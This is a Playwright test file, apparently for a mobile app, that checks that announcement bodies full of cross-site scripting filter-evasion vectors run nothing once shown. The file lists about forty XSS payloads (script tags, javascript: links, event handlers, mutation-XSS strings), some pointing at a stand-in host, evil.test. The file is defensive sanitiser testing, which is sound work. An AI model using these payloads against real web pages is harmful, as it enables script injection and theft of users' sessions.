/*
 * Serves announcement bodies full of script-bearing markup and checks that none of it runs once
 * the app has shown it. A set of listeners is installed before the page opens and fills one shared
 * record with script runs, dialogs, policy reports, frames, popups, navigations and requests to a
 * marked host. The test then hovers, taps and clicks what is left of the body and expects that
 * record to stay empty, with web links going to the phone's browser. A control test makes scripts
 * run on purpose, because an empty record only means something if the listeners work.
 */
import type { Page } from '@playwright/test';
import { expect, ok, open, simulatedPhone, test } from '../fixtures';
import { DETAIL } from './announcementData';

// Filter-evasion vectors in the style of the OWASP cheat sheet; each one that ran would call hit(n).
// Vectors that confuse the parser swallow what follows, so each ends a body of its own.
const VECTOR_BODIES = [
  [
    '<script>hit(1)</script>',
    '<SCRIPT SRC=https://evil.test/xss.js></SCRIPT>',
    '<IMG SRC="javascript:hit(3);">',
    '<IMG SRC=JaVaScRiPt:hit(4)>',
    '<IMG SRC=`javascript:hit(5)`>',
    '<a onmouseover="hit(6)">arahkan ke sini</a>',
    '<img src=x onerror="hit(8)">',
    '<IMG SRC=/ onerror="hit(9)"></img>',
    '<IMG SRC=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;hit(10)>',
    '<IMG SRC="jav&#x09;ascript:hit(11);">',
    '<a href="jav&#x0A;ascript:hit(12)">tautan baris baru</a>',
    '<a href="javascript:hit(13)">tautan skrip</a>',
    '<IMG """><SCRIPT>hit(7)</SCRIPT>">',
  ],
  [
    '<a href="data:text/html;base64,PHNjcmlwdD5wYXJlbnQuaGl0KDE0KTwvc2NyaXB0Pg==">tautan data</a>',
    '<svg/onload=hit(15)>',
    '<svg><script>hit(16)</script></svg>',
    '<BODY ONLOAD=hit(17)>',
    '<iframe src="javascript:hit(18)"></iframe>',
    '<iframe srcdoc="<script>parent.hit(19)</script>"></iframe>',
    '<object data="data:text/html,<script>parent.hit(20)</script>"></object>',
    '<embed src="data:image/svg+xml,<svg onload=parent.hit(21) xmlns=%22http://www.w3.org/2000/svg%22>">',
    '<div style="background-image: url(javascript:hit(22))">latar</div>',
    '<div style="width: expression(hit(23));">ekspresi</div>',
    "<STYLE>@import'https://evil.test/xss.css';</STYLE>",
    '<META HTTP-EQUIV="refresh" CONTENT="0;url=javascript:hit(25);">',
    '<META HTTP-EQUIV="refresh" CONTENT="0;url=https://evil.test/">',
    '<form action="javascript:hit(27)"><button>Kirim</button></form>',
    '<input onfocus=hit(28) autofocus>',
    '<details open ontoggle=hit(29)><summary>rincian</summary></details>',
  ],
  [
    '<base href="javascript:/"><a href="/x">tautan relatif</a>',
    '<video><source onerror="hit(33)"></video>',
    '<audio src=x onerror=hit(34)>',
    '<marquee onstart=hit(35)>berjalan</marquee>',
    '<a href="vbscript:hit(36)">vb</a>',
    '<img srcset="x" onerror=hit(37)>',
    '<svg><a xlink:href="javascript:hit(38)"><text x="20" y="20">svg link</text></a></svg>',
    '<svg><animate onbegin=hit(39) attributeName=x dur=1s>',
  ],
  ['<math><mtext><table><mglyph><style><img src=x onerror=hit(30)></style></mglyph></table></mtext></math>'],
  ['<noscript><p title="</noscript><img src=x onerror=hit(31)>"></noscript>'],
  ['<svg></p><style><a id="</style><img src=1 onerror=hit(40)>">'],
];

// Each body starts with two web links: the app must send both outside and follow neither itself.
const LINKS = '<p><a href="https://evil.test/" target="_top">keluar dari aplikasi</a> <a href="https://example.com/resmi">tautan resmi</a></p>';

/**
 * One record per test, filled by callbacks while the page runs. The different signals overlap on
 * purpose: a script that never reaches hit() can still show up as a violation, a frame or a
 * request.
 */
interface Watch {
  hits: string[];
  dialogs: string[];
  violations: string[];
  navigations: string[];
  frames: number;
  popups: number;
  evilRequests: string[];
}

/**
 * The page reports every script that runs: each vector calls hit(), dialogs are caught, and a report-only
 * policy that allows only the app's own script files names any inline code, handler or script address.
 */
async function watch(page: Page): Promise<Watch> {
  // Returned before anything has happened and changed in place later, so the caller must keep this
  // object and read it after the actions.
  const seen: Watch = { hits: [], dialogs: [], violations: [], navigations: [], frames: 0, popups: 0, evilRequests: [] };
  // Makes hit() available to the page and its frames. It must be exposed before the page opens, or
  // an early script would fail on an unknown name and go uncounted.
  await page.exposeBinding('hit', (_source, n: unknown) => void seen.hits.push(String(n)));
  await page.exposeBinding('reportViolation', (_source, what: string) => void seen.violations.push(what));
  // An init script runs before the page's own scripts, so the listener is there when the first
  // markup is inserted.
  await page.addInitScript(() => {
    document.addEventListener('securitypolicyviolation', (event) => {
      // The sanitiser's own parse happens in a detached document and reports on the page as a whole;
      // inline code that reaches the page reports on its element.
      if (!(event.target instanceof Element)) return;
      // Sends the directive and the start of the element, cut to 120 characters, so a failing test
      // names the markup that got through.
      (window as unknown as { reportViolation: (what: string) => void }).reportViolation(
        `${event.violatedDirective} ${event.target.outerHTML.slice(0, 120)}`,
      );
    });
  });
  await page.route('**/pengumuman/5', async (route) => {
    // The pattern matches the page and the api call of the same path alike. Only the document gets
    // the policy header; the rest falls back to the handlers registered earlier.
    if (route.request().resourceType() !== 'document') return route.fallback();
    // The real page is fetched and passed on with one more header, so the app under test is
    // otherwise unchanged.
    const response = await route.fetch();
    await route.fulfill({
      response,
      headers: {
        ...response.headers(),
        'content-security-policy-report-only': "script-src 'self'; object-src 'none'; frame-src 'none'; base-uri 'none'; form-action 'none'",
      },
    });
  });
  // Answers the marked host locally. A script loaded from it would leave two traces: the recorded
  // address and a hit of its own.
  await page.route('https://evil.test/**', async (route) => {
    seen.evilRequests.push(route.request().url());
    await route.fulfill({ contentType: 'application/javascript', body: 'hit("evil script")' });
  });
  page.on('dialog', (dialog) => {
    seen.dialogs.push(dialog.message());
    // With a listener attached, an open dialog blocks the page until it is answered, so it is
    // dismissed after being noted.
    void dialog.dismiss();
  });
  page.on('popup', () => void (seen.popups += 1));
  page.on('frameattached', () => void (seen.frames += 1));
  return seen;
}

// One test per body, so markup that swallows what follows cannot hide the vectors of another body.
VECTOR_BODIES.forEach((vectors, index) => {
test(`announcement body ${index + 1} of attack vectors runs nothing and never leaves the app`, async ({ page, api, phone }) => {
  await phone.signedIn();
  // Must come before opening: the bindings, the init script and the policy header only take effect
  // from the next page load.
  const seen = await watch(page);
  // The links stand in front of the vectors, where a broken tag further on cannot swallow them.
  api.on('GET', '/pengumuman/5', ok({ ...DETAIL, isi: LINKS + vectors.join('\n') }));
  await open(page, '/pengumuman/5');
  const body = page.getByTestId('announcement-body');
  // Waits for the body to be shown; without this the walk below could find no elements and pass
  // without testing anything.
  await expect(body.getByRole('link', { name: 'tautan resmi' })).toBeVisible();
  // Attached after opening, so the navigation that loads the page is not counted as leaving it.
  page.on('framenavigated', (frame) => {
    if (frame === page.mainFrame()) seen.navigations.push(frame.url());
  });

  // Touch everything that is left: hover, focus and tap every element, follow every link.
  const elements = body.locator('*');
  const count = await elements.count();
  for (let i = 0; i < count; i += 1) {
    const element = elements.nth(i);
    // Hovering or tapping a hidden element would wait until it times out, so those are passed
    // over.
    if (!(await element.isVisible())) continue;
    await element.hover();
    await element.tap();
  }
  // Clicks the links once more with the mouse, as a tap and a click can reach different handlers.
  for (const link of await body.locator('a').all()) await link.click();
  // Gives requests started by the last click time to show up before the record is read.
  await page.waitForLoadState('networkidle');

  expect(seen.hits).toEqual([]);
  expect(seen.dialogs).toEqual([]);
  expect(seen.violations).toEqual([]);
  expect(seen.navigations).toEqual([]);
  expect(seen.frames).toBe(0);
  expect(seen.popups).toBe(0);
  // Stays empty even though a link to that host was clicked: its address is handed to the phone
  // and not loaded by the page.
  expect(seen.evilRequests).toEqual([]);
  expect(page.url()).toMatch(/\/pengumuman\/5$/);
  // Web links leave through the phone's browser; nothing else does.
  expect([...new Set(await simulatedPhone(page).openedUrls())].sort()).toEqual(['https://evil.test/', 'https://example.com/resmi']);
  await expect(page.getByRole('heading', { name: DETAIL.judul, level: 2 })).toBeVisible();
});
});

// Proves the watch on a harmless body by adding both kinds of inline code from within the page.
test('the watch itself notices an inline script and an inline handler that run', async ({ page, api, phone }) => {
  await phone.signedIn();
  const seen = await watch(page);
  api.on('GET', '/pengumuman/5', ok(DETAIL));
  await open(page, '/pengumuman/5');
  await expect(page.getByTestId('announcement-body')).toContainText('Jadwal Penjemputan');
  await page.evaluate(() => {
    const script = document.createElement('script');
    // A script element built this way runs as soon as it is appended.
    script.textContent = 'hit("control")';
    document.body.append(script);
    const holder = document.createElement('div');
    // Script elements set through innerHTML do not run, but an image handler does: the address
    // fails to load and fires the error event.
    holder.innerHTML = '<img src="x" onerror="hit(\'handler\')">';
    document.body.append(holder);
  });
  // The script runs on appending and the handler only after the image has failed, hence this
  // order. Both run although the policy forbids them, because a report-only policy reports without
  // blocking.
  await expect.poll(() => seen.hits).toEqual(['control', 'handler']);
  // At least one report for each of the two; more are accepted.
  await expect.poll(() => seen.violations.length).toBeGreaterThanOrEqual(2);
});
